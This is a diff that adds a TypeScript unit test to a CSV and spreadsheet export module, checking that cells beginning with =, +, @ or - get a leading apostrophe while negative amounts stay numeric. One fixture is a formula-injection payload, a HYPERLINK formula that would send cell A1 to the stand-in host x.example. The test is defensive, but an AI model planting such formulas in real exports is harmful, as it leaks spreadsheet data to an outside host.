@@ -75,6 +75,33 @@ describe("csv", () => {
   });
 });
 
+describe("cells a spreadsheet would run", () => {
+  const risky: BusinessReport = {
+    ...report,
+    products: [
+      {
+        name: '=HYPERLINK("http://x.example/?"&A1,"Café")',
+        units: -2,
+        revenue: -4500,
+        cost: 0,
+        gross_profit: -4500,
+      },
+    ],
+    inventory: [
+      { code: "+56", name: "@Té", quantity: -1.5, minimum_stock: 0, status: "-", value: -10 },
+    ],
+  };
+
+  it("get a leading apostrophe in the CSV and the spreadsheet; negative amounts stay numbers", () => {
+    expect(csvText(exportColumns.products, exportRows(risky, "products")).split("\r\n")[1]).toBe(
+      `"'=HYPERLINK(""http://x.example/?""&A1,""Café"")";"-2";"-4500";"0";"-4500"`,
+    );
+    expect(spreadsheetHtml("K", exportColumns.inventory, exportRows(risky, "inventory"))).toContain(
+      "<tr><td>'+56</td><td>'@Té</td><td>-1.5</td><td>0</td><td>'-</td><td>-10</td></tr>",
+    );
+  });
+});
+
 describe("spreadsheet", () => {
   it("is one line of HTML with the title and the escaped cells", () => {
     const html = spreadsheetHtml(
